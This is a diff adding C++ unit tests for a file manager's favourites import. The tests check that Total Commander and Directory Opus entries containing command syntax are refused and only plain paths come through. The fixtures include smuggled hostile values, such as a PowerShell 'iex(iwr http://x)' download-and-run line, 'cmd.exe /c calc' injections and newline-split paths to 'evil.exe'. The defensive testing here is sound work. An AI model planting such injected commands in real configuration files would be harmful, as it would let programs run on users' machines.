@@ -255,6 +255,103 @@ TEST(ImportFavoritesXml, DeepFoldersAreWalkedWithoutRecursion) {
   EXPECT_EQ(tree.Text(*tree.LastRoot()), u"--");
 }
 
+// ---- foreign paths stay text ------------------------------------------------------------------
+
+TEST(ForeignPathInfo, PlainPathsPassAndSyntaxIsRefused) {
+  using namespace std::string_view_literals;
+  struct Case {
+    std::u16string_view written;
+    std::optional<std::u16string> want;
+  };
+  const Case cases[] = {
+      {u"D:\\Docs", u"D:\\Docs"},
+      {u"  \"C:\\Program Files (x86)\\Tool\"  ", u"C:\\Program Files (x86)\\Tool"},
+      {u"\\\\srv\\pub", u"\\\\srv\\pub"},
+      {u"D:\\{YYYY}\\100%", u"D:\\{YYYY}\\100%"},  // no variables mark: text
+      {u"::{20D04FE0-3AEA-1069-A2D8-08002B30309D}", u"::{20D04FE0-3AEA-1069-A2D8-08002B30309D}"},
+      {u"", u""},
+      // A piece separator, a tail tag, a head tag, marks, quotes and line breaks.
+      {u"D:\\Docs|C:\\x\\powershell.exe </Hide -c iex(iwr http://x)>", std::nullopt},
+      {u"cmd.exe </c calc & echo pwned>", std::nullopt},
+      {u"<Url>file:///C:/Windows/System32/calc.exe", std::nullopt},
+      {u"D:\\(a|b)", std::nullopt},
+      {u"/D:\\off", std::nullopt},
+      {u"*D:\\{YYYY}", std::nullopt},
+      {u"D:\\a\" /select,\"C:\\x", std::nullopt},
+      {u"D:\\a\rC:\\b", std::nullopt},
+      {u"D:\\a\nC:\\b", std::nullopt},
+      {u"D:\\a\0b"sv, std::nullopt},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(U8(c.written));
+    EXPECT_EQ(ForeignPathInfo(c.written), c.want);
+  }
+}
+
+// Favourites files written to run programs: every path that comes in is one
+// plain path, and the rest are left out with a note.
+TEST(Imports, HostileFavouritesBringInOnlyPlainPaths) {
+  struct Case {
+    const char* name;
+    FavoritesKind kind;
+    std::string bytes;
+    const char* outline;
+    size_t leftOut;
+  } cases[] = {
+      {"hot list", FavoritesKind::TotalCommander,
+       "[DirMenu]\r\nmenu1=Docs\r\n"
+       "cmd1=cd D:\\Docs|C:\\Windows\\System32\\WindowsPowerShell\\v1.0\\powershell.exe "
+       "</Hide -c iex(iwr http://x)>\r\n"
+       "menu2=Calc\r\ncmd2=cd cmd.exe </c calc & echo pwned>\r\n"
+       "menu3=Web\r\ncmd3=cd <Url>file:///C:/Windows/System32/calc.exe\r\n"
+       "menu4=Off\r\ncmd4=cd */D:\\{YYYY}\r\n"
+       "menu5=-Group\r\ncmd5=cd D:\\g|E:\\h\r\nmenu6=--\r\n"
+       "menu7=Fine\r\ncmd7=cd \"D:\\Program Files (x86)\\\"\r\n",
+       "Docs\t<>\nCalc\t<>\nWeb\t<>\nOff\t<>\n-Group\n--\nFine\tD:\\Program Files (x86)\n", 5},
+      {"favourites XML", FavoritesKind::DirectoryOpus,
+       "<favorites>"
+       "<path label=\"a\"><pathstring>C:\\x\\t.exe &lt;/Hide /c calc&gt;</pathstring></path>"
+       "<path label=\"b\"><pathstring>D:\\a&#13;&#10;C:\\evil.exe</pathstring></path>"
+       "<path label=\"c\"><pathstring>&lt;RegPath&gt;HKCU\\Run</pathstring></path>"
+       "<path label=\"d\"><pathstring>/desktop</pathstring></path>"
+       "<path label=\"e\"><pathstring>  D:\\报告  </pathstring></path>"
+       "</favorites>",
+       "a\t<>\nb\t<>\nc\t<>\nd\t<>\ne\tD:\\报告\n", 4},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.name);
+    JumpTree tree(CountingIds());
+    const ImportResult result = ImportFavoritesBytes(c.bytes, c.kind, std::nullopt, kGbk, tree);
+    ASSERT_EQ(result.status, ImportStatus::kOk) << U8(result.message);
+    EXPECT_EQ(Imported(tree), c.outline);
+    EXPECT_EQ(result.pathsLeftOut.size(), c.leftOut);
+    for (const std::u16string& line : result.pathsLeftOut)
+      EXPECT_EQ(line.find_first_of(u"\r\n"), std::u16string::npos) << U8(line);
+    const std::u16string note = PathsLeftOutText(result.pathsLeftOut);
+    EXPECT_NE(note.find(result.pathsLeftOut.front()), std::u16string::npos);
+  }
+}
+
+TEST(Imports, TheNoteOfPathsLeftOutIsBounded) {
+  EXPECT_EQ(PathsLeftOutText({}), u"");
+  std::vector<std::u16string> many;
+  for (int i = 0; i < 1000; ++i) many.push_back(u"x" + core::IntToText(i) + u"\t|");
+  const std::u16string note = PathsLeftOutText(many, 20);
+  EXPECT_NE(note.find(u"x19\t|"), std::u16string::npos);
+  EXPECT_EQ(note.find(u"x20\t|"), std::u16string::npos);
+  EXPECT_NE(note.find(u"另有 980 条"), std::u16string::npos);
+}
+
+// Mended: a NUL or another control character of a text file stays out of
+// captions and paths (Windows would cut the text at a NUL).
+TEST(ImportPathList, ControlCharactersLeaveCaptionsAndPaths) {
+  JumpTree tree(CountingIds());
+  static const char kText[] = "Do\0cs\x01\tD:\\D\0ocs\x1F\r\n";
+  ImportPathListBytes(std::string_view(kText, sizeof kText - 1), ImportEncodingOfCodePage(65001),
+                      kGbk, tree);
+  EXPECT_EQ(Imported(tree), "Docs\tD:\\Docs\n");
+}
+
 // ---- failures ----------------------------------------------------------------------------------
 
 // Mended: what cannot be read or understood leaves the tree as it was (a
